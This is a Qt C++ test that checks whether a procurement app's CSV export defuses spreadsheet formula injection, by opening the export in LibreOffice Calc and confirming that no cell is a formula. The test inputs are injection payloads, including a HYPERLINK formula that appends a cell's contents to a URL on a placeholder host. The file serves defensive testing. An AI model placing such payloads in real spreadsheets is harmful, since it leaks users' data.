#include "data/ClientDataSet.h"
#include "proposal/ProcessRecord.h"
#include "proposal/SpreadsheetFile.h"
#include "support/ProcessFileBuilder.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

namespace {

// Cells of the first sheet of an xlsx as openpyxl reads them: "A1" -> [type, value], type "f" for a formula.
const char* const readCells = R"(
import json, sys
import openpyxl
sheet = openpyxl.load_workbook(sys.argv[1]).worksheets[0]
print(json.dumps({c.coordinate: [c.data_type, str(c.value)] for row in sheet.iter_rows() for c in row
                  if c.value is not None}))
)";

} // namespace

class TestCalcInterop : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void exportOpensWithoutFormulas();

private:
    // The CSV opened by Calc as a Brazilian user opens it (";", UTF-8, pt-BR, formulas evaluated) and saved
    // as xlsx; its cells as openpyxl reads them.
    QJsonObject openInCalc(const QString& csv);

    QTemporaryDir m_dir;
    QString m_soffice;
    QString m_python;
};

void TestCalcInterop::initTestCase()
{
    QVERIFY(m_dir.isValid());
    m_soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (m_soffice.isEmpty())
        QSKIP("LibreOffice (soffice) não está instalado: scripts/dev.sh test instala libreoffice-calc-nogui.");
    // The system's python3 first: python3-openpyxl is installed for it, whatever python3 comes first on PATH.
    for (const QString& python :
         {QStandardPaths::findExecutable(QStringLiteral("python3"), {QStringLiteral("/usr/bin")}),
          QStandardPaths::findExecutable(QStringLiteral("python3"))}) {
        if (m_python.isEmpty() && !python.isEmpty()
            && QProcess::execute(python, {QStringLiteral("-c"), QStringLiteral("import openpyxl")}) == 0)
            m_python = python;
    }
    if (m_python.isEmpty())
        QSKIP("python3-openpyxl não está instalado: scripts/dev.sh test o instala.");
}

QJsonObject TestCalcInterop::openInCalc(const QString& csv)
{
    const QString out = m_dir.filePath(QStringLiteral("xlsx"));
    QDir().mkpath(out);
    QProcess calc;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("LANG"), QStringLiteral("pt_BR.UTF-8"));
    env.insert(QStringLiteral("LC_ALL"), QStringLiteral("pt_BR.UTF-8"));
    calc.setProcessEnvironment(env);
    // Tokens: separator ";", quote '"', UTF-8, from line 1, standard formats, Portuguese (Brazil), quoted
    // cells not forced to text, special numbers detected, ..., formulas evaluated.
    calc.start(m_soffice,
               {QStringLiteral("-env:UserInstallation=file://") + m_dir.filePath(QStringLiteral("perfil")),
                QStringLiteral("--headless"), QStringLiteral("--norestore"),
                QStringLiteral("--infilter=CSV:59,34,76,1,,1046,false,true,false,false,false,-1,true"),
                QStringLiteral("--convert-to"), QStringLiteral("xlsx"), QStringLiteral("--outdir"), out, csv});
    if (!calc.waitForFinished(240000) || calc.exitCode() != 0) {
        qWarning() << calc.readAllStandardError();
        return {};
    }
    const QString xlsx = QDir(out).filePath(QFileInfo(csv).completeBaseName() + QStringLiteral(".xlsx"));
    QProcess python;
    python.start(m_python, {QStringLiteral("-c"), QString::fromUtf8(readCells), xlsx});
    if (!python.waitForFinished(60000) || python.exitCode() != 0) {
        qWarning() << python.readAllStandardError();
        return {};
    }
    return QJsonDocument::fromJson(python.readAllStandardOutput()).object();
}

// Texts of a process that a spreadsheet would run as formulas, in every text column the export writes: Calc
// shows them as the texts they are (with the apostrophe), and no cell of the converted workbook is a formula.
// The same cells written raw are formulas, so the check can see one.
void TestCalcInterop::exportOpensWithoutFormulas()
{
    const QStringList risky {
        QStringLiteral("=1+1"),       QStringLiteral("=HYPERLINK(\"http://exemplo.invalid/?\"&B2;\"clique\")"),
        QStringLiteral("+1+1"),       QStringLiteral("-1+1"),
        QStringLiteral("@SOMA(1;1)"), QStringLiteral("\t=1+1"),
        QStringLiteral("\r=1+1")};
    ProcessFileBuilder builder {ProcessFileBuilder::Header {}};
    for (int i = 0; i < risky.size(); ++i) {
        ProcessFileBuilder::Item item;
        item.item = i + 1;
        item.product = risky.at(i);
        item.unit = risky.at((i + 1) % risky.size());
        item.especificacao = risky.at((i + 2) % risky.size());
        item.lotDescription = risky.at(0);
        builder.addItem(item);
    }
    const QString process = m_dir.filePath(QStringLiteral("PL_000045_2026.KRD"));
    QString error;
    QVERIFY2(builder.write(process, PacketFormat::Binary, &error), qPrintable(error));
    ClientDataSet items;
    items.loadFromFile(process);
    items.setIndexFieldNames(ProcessRecord::INDEX_PROCESSO);
    const QString csv = m_dir.filePath(QStringLiteral("itens.csv"));
    QVERIFY2(SpreadsheetFile::exportItems(items, csv, &error), qPrintable(error));

    const QJsonObject cells = openInCalc(csv);
    QVERIFY(!cells.isEmpty());
    int texts = 0;
    for (auto it = cells.begin(); it != cells.end(); ++it) {
        const QJsonArray cell = it.value().toArray();
        QVERIFY2(cell.at(0).toString() != u"f", qPrintable(it.key() + u' ' + cell.at(1).toString()));
        texts += cell.at(1).toString().contains(QStringLiteral("1+1")) ? 1 : 0;
    }
    QVERIFY(texts >= 4 * 3); // the risky texts are there, as texts
    QCOMPARE(cells.value(QStringLiteral("D2")).toArray().at(1).toString(), QStringLiteral("'=1+1"));

    // The control: the same formulas written without the apostrophe are formulas to Calc.
    const QString raw = m_dir.filePath(QStringLiteral("cru.csv"));
    QFile file(raw);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write("\xEF\xBB\xBFProduto;Valor\r\n=1+1;+1+1\r\n");
    file.close();
    const QJsonObject rawCells = openInCalc(raw);
    QCOMPARE(rawCells.value(QStringLiteral("A2")).toArray().at(0).toString(), QStringLiteral("f"));
}

QTEST_GUILESS_MAIN(TestCalcInterop)
#include "tst_calcinterop.moc"
